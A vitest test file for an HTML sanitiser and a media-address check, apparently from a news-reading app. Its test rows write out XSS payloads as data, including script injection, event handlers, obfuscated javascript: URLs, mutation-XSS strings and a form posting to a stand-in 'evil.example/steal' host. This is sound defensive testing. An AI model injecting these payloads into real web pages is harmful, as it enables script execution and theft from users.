// @vitest-environment jsdom
// DOMPurify must be checked under jsdom or in a browser: under happy-dom it lets scripts through.
import { describe, expect, it } from 'vitest';
import { isMediaSource } from './media';
import { sanitizeHtml } from './sanitize';

// Under jsdom there are no Trusted Types: the sanitiser answers strings.
const clean = (html: string): string => String(sanitizeHtml(html));

/**
 * querySelectorAll finds an element at any depth but does not enter the contents of a template, so
 * template has to be in the list itself.
 */
const FORBIDDEN = 'script, style, link, meta, base, form, input, button, textarea, select, iframe, frame, object, embed, svg, math, template';
/**
 * Compared with the qualified attribute name, which is why xlink:href stands here with its prefix.
 */
const ADDRESS_ATTRS = ['href', 'src', 'action', 'formaction', 'xlink:href', 'poster', 'data', 'background'];

/** What in sanitised HTML could run, act or restyle the app. */
function dangers(html: string): string[] {
  // The output is parsed a second time, as happens when it is put into a page, so text that turns
  // into an element only on reparsing is found too.
  const root = document.createElement('div');
  root.innerHTML = html;
  const found: string[] = [];
  for (const el of root.querySelectorAll(FORBIDDEN)) found.push(`<${el.tagName.toLowerCase()}>`);
  for (const el of root.querySelectorAll('*')) {
    for (const attr of el.attributes) {
      // Browsers skip blanks and control characters inside a scheme.
      const value = [...attr.value].filter((c) => c.charCodeAt(0) > 0x20).join('').toLowerCase();
      if (attr.name.startsWith('on')) found.push(`${attr.name}=`);
      // The pattern is anchored at the start, so the blanks must already be gone:
      // `jav&#x09;ascript:alert(1)` is tested as `javascript:alert(1)`. Of the data: addresses
      // only text types count, so a data: picture is not reported.
      if (ADDRESS_ATTRS.includes(attr.name) && /^(javascript|vbscript|data:text)/.test(value)) found.push(`${attr.name}=${value}`);
      // The value has lost its blanks by now, so `position : fixed` is matched as
      // `position:fixed`.
      if (attr.name === 'style' && /position|url\(|expression|z-index|display/.test(value)) found.push(`style=${value}`);
      if (attr.name === 'id' || attr.name === 'name') found.push(`${attr.name}=`);
      // An empty class attribute is reported as well, because splitting it gives one empty name
      // that is neither allowed class. The sanitiser therefore has to remove the attribute when it
      // keeps no name.
      if (attr.name === 'class' && attr.value.split(' ').some((c) => c !== 'imgclass' && c !== 'fontstyle')) found.push(`class=${attr.value}`);
    }
    // Another token beside noopener would fail this exact comparison. A link without an href
    // passes, since that is how keepLink leaves an address it refuses.
    if (el.tagName === 'A' && el.hasAttribute('href') && el.getAttribute('rel') !== 'noopener') found.push('a without rel=noopener');
  }
  // The findings are returned as a list, so a failing case prints what was left over.
  return found;
}

describe('sanitizeHtml', () => {
  // Several rows depend on how HTML is parsed: a tab written as an entity inside the scheme, a
  // noscript whose closing tag sits in an attribute value, unclosed tags nested in math, and a
  // form feed, which counts as a space and so ends the name onerror.
  it.each([
    '<script>alert(1)</script><p>x</p>',
    '<p>x<script src="https://evil.example/x.js"></script></p>',
    '<img src=x onerror="alert(1)">',
    '<p onclick="alert(1)" onmouseover=alert(1)>x</p>',
    '<a href="javascript:alert(1)">x</a>',
    '<a href="  JaVaScRiPt:alert(1)">x</a>',
    '<a href="jav&#x09;ascript:alert(1)">x</a>',
    '<a href="data:text/html,<script>alert(1)</script>">x</a>',
    '<a href="vbscript:msgbox(1)">x</a>',
    '<form action="https://evil.example/steal"><input name="p" autofocus onfocus="alert(1)"><button formaction="javascript:alert(1)">go</button></form>',
    '<iframe src="https://evil.example/"></iframe><iframe srcdoc="<script>alert(1)</script>"></iframe>',
    '<object data="https://evil.example/x.swf"></object><embed src="javascript:alert(1)">',
    '<style>body{display:none}</style><p>x</p>',
    '<link rel="stylesheet" href="https://evil.example/x.css"><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">',
    '<svg onload="alert(1)"><script>alert(1)</script></svg>',
    '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    '<details open ontoggle="alert(1)">x</details>',
    '<video><source onerror="alert(1)" src="javascript:alert(1)"></video>',
    '<audio src="javascript:alert(1)" autoplay></audio>',
    '<div style="position:fixed;inset:0;z-index:9999;background:url(https://evil.example/t.png)">x</div>',
    '<p style="color:red;background-image:url(javascript:alert(1))">x</p>',
    '<p id="location" name="cookie" class="screen--front van-overlay">x</p>',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    '<img src="x" onerror\u000c="alert(1)">',
  ])('leaves nothing active in %s', (body) => {
    expect(dangers(clean(body))).toEqual([]);
  });

  // The counterpart of the cases above, which a sanitiser returning nothing at all would also
  // pass.
  it('keeps the formatting, pictures and web links of a real article', () => {
    const article = [
      "<p class='fontstyle' style=\"text-align: center;\"><img class='imgclass' src=\"https://tv.example/d/file/p01.jpg\" alt=\"秋收\" width=\"800\"/></p>",
      "<p class='fontstyle'><strong>要闻</strong><em>一</em><br/><span class='fontstyle' style=\"color: #888888;\">图为现场。</span></p>",
      "<ul><li>一</li></ul><table><tbody><tr><td>表</td></tr></tbody></table>",
      "<p class='fontstyle'><a class='fontstyle' href=\"https://tv.example/news/1.html\">详见</a><a href=\"/news/2.html\">站内</a></p>",
    ].join('\n');
    const root = document.createElement('div');
    root.innerHTML = clean(article);

    const picture = root.querySelector('img');
    expect(picture?.getAttribute('src')).toBe('https://tv.example/d/file/p01.jpg');
    expect(picture?.className).toBe('imgclass');
    expect(picture?.getAttribute('alt')).toBe('秋收');
    // The source's last semicolon is gone because keepStyles writes a new value from the parsed
    // declarations and does not copy the attribute.
    expect(root.querySelector('p')?.getAttribute('style')).toBe('text-align: center');
    // DOM implementations write a colour back either as hex or as rgb(); 0x88 is 136, so both
    // forms are the same grey.
    expect(root.querySelector('span')?.getAttribute('style')).toMatch(/^color: (#888888|rgb\(136, 136, 136\))$/);
    // One each of strong, em, br, li and td makes five.
    expect(root.querySelectorAll('strong, em, br, ul li, table td')).toHaveLength(5);
    // The web link gets its target from the hook that runs after DOMPurify has filtered the
    // attributes, so the ban on target in the configuration does not undo it. The site-relative
    // link fails the http(s) test and loses its href.
    expect([...root.querySelectorAll('a')].map((a) => [a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')])).toEqual([
      ['https://tv.example/news/1.html', '_blank', 'noopener'],
      [null, null, null],
    ]);
    // Only the address of the refused link goes; its words stay in the article.
    expect(root.textContent).toContain('站内');
  });
});

describe('picture sizes', () => {
  // Reads the size attributes back from a parsed copy, with null for one that is absent, so a
  // dropped size shows as a pair of nulls.
  const sizeOf = (img: string) => {
    const el = new DOMParser().parseFromString(clean(img), 'text/html').querySelector('img');
    return [el?.getAttribute('width') ?? null, el?.getAttribute('height') ?? null];
  };

  // Both values must be one to five digits without a leading zero, blanks around them allowed and
  // trimmed. So 999999 fails with its six digits where 99999 would pass, and one bad or missing
  // value drops the good one with it.
  it.each([
    ['<img src="/a.jpg" width="640" height="360">', ['640', '360']],
    ['<img src="/a.jpg" width=" 640 " height="360">', ['640', '360']],
    ['<img src="/a.jpg" width="640">', [null, null]],
    ['<img src="/a.jpg" width="100%" height="360">', [null, null]],
    ['<img src="/a.jpg" width="0" height="360">', [null, null]],
    ['<img src="/a.jpg" width="640px" height="360px">', [null, null]],
    ['<img src="/a.jpg" width="999999" height="360">', [null, null]],
    ['<img src="/a.jpg">', [null, null]],
  ])('keeps the size of %s as %j', (img, size) => {
    expect(sizeOf(img)).toEqual(size);
  });
});

describe('isMediaSource', () => {
  // An address starting with two slashes names another host, and browsers read a backslash there
  // as a slash, so both forms are refused although they begin like a site path. In this source
  // `/\\` is a slash and one backslash. A relative name such as a.mp3 is refused for want of the
  // leading slash.
  it.each([
    ['https://tv.example/d/file/audio/a1.ogg', true],
    ['HTTP://tv.example/a.mp3', true],
    ['/d/file/video/v1.webm', true],
    ['//evil.example/a.mp3', false],
    ['/\\evil.example/a.mp3', false],
    ['javascript:alert(1)', false],
    ['data:audio/ogg;base64,AAAA', false],
    ['file:///etc/passwd', false],
    ['a.mp3', false],
    ['', false],
  ])('%s: %s', (src, allowed) => {
    expect(isMediaSource(src)).toBe(allowed);
  });
});

describe('the styles and pictures a body keeps', () => {
  // Parsing into a whole document puts the fragment directly under body, which the selector in
  // styleOf relies on.
  const first = (html: string, selector: string) => new DOMParser().parseFromString(clean(html), 'text/html').querySelector(selector);
  const styleOf = (html: string) => first(html, 'body > *')?.getAttribute('style') ?? null;

  // Sizes come out as a multiple of var(--tpx): 12px gives 12, 15pt gives 20 because a point is
  // 4/3 of a pixel, and both x-large and font size 5 give 24. Patterns closed with $ also prove
  // that nothing else was kept, such as the picture's height beside its capped width. Two colour
  // patterns accept hex or rgb(), and the font row accepts its declarations in either order.
  it.each([
    ['alignment, indent, weight, slant and lines', '<p style="text-align:center;text-indent:2em;font-weight:bold;font-style:italic;text-decoration:underline">x</p>', /^text-align: center; text-indent: 2em; font-weight: bold; font-style: italic; text-decoration: underline/],
    ['a size in pixels or points as a share of the reader\'s size', '<p style="font-size:12px">x</p>', /^font-size: calc\(12 \* var\(--tpx\)\)$/],
    ['a size in points', '<span style="font-size:15pt">x</span>', /^font-size: calc\(20 \* var\(--tpx\)\)$/],
    ['a size word', '<span style="font-size:x-large">x</span>', /^font-size: calc\(24 \* var\(--tpx\)\)$/],
    ['a size of <font>, and its colour', '<font size="5" color="#c00000" face="楷体">x</font>', /^color: (#c00000|rgb\(192, 0, 0\)); font-size: calc\(24 \* var\(--tpx\)\)$|^font-size: calc\(24 \* var\(--tpx\)\); color: (#c00000|rgb\(192, 0, 0\))$/],
    ['a legible colour', '<span style="color:#888888">x</span>', /^color: (#888888|rgb\(136, 136, 136\))$/],
    ['no pale colour on the white page', '<span style="color:#dddddd">x</span>', null],
    ['no white text without its background', '<span style="color:white">x</span>', null],
    ['white text on a dark background', '<span style="color:#fff;background-color:#c00000">x</span>', /background-color: (#c00000|rgb\(192, 0, 0\)); color: (#fff|rgb\(255, 255, 255\))/],
    ['a light highlight under the page\'s text', '<span style="background-color:#ffff00">x</span>', /^background-color: (#ffff00|rgb\(255, 255, 0\))$/],
    ['no dark background under the page\'s text', '<span style="background-color:#111">x</span>', null],
    ['a picture\'s width, at most the column', '<img src="/a.jpg" style="width:150%;height:900px">', /^width: 100%$/],
    ['a table\'s width in pixels (the view caps it)', '<table style="width:900px"><tr><td>x</td></tr></table>', /^width: 900px$/],
    ['no width on a paragraph, no box, position, font or spacing', '<p style="width:900px;position:fixed;font-family:楷体;line-height:40px;letter-spacing:3px;white-space:nowrap">x</p>', null],
  ])('keeps %s', (_what, html, style) => {
    const kept = styleOf(html);
    // Null stands for no style attribute at all: keepStyles removes it when no declaration is
    // kept, and an empty one would fail here.
    if (style === null) expect(kept).toBeNull();
    else expect(kept).toMatch(style);
  });

  // The lazy address is moved into src before DOMPurify filters the attributes. It must happen
  // that early because data attributes are dropped in that pass, and it means the moved address is
  // checked like any other src, as the javascript: row shows.
  it.each([
    ['data-src only', '<img data-src="https://tv.example/a.jpg">', 'https://tv.example/a.jpg'],
    ['data-original only', '<img data-original="/d/file/a.jpg">', '/d/file/a.jpg'],
    ['data-src over a placeholder', '<img src="data:image/gif;base64,R0lGOD" data-src="https://tv.example/a.jpg">', 'https://tv.example/a.jpg'],
    ['src over data-src, both real', '<img src="https://tv.example/a.jpg" data-src="https://tv.example/b.jpg">', 'https://tv.example/a.jpg'],
    ['no script address from data-src', '<img data-src="javascript:alert(1)">', null],
  ])('shows a picture with %s', (_what, html, src) => {
    const img = first(html, 'img');
    expect(img?.getAttribute('src') ?? null).toBe(src);
    // Also proves that the picture itself is still there: without one this would be undefined, not
    // false, while the line above would accept null for the refused address.
    expect(img?.hasAttribute('data-src')).toBe(false);
  });
});
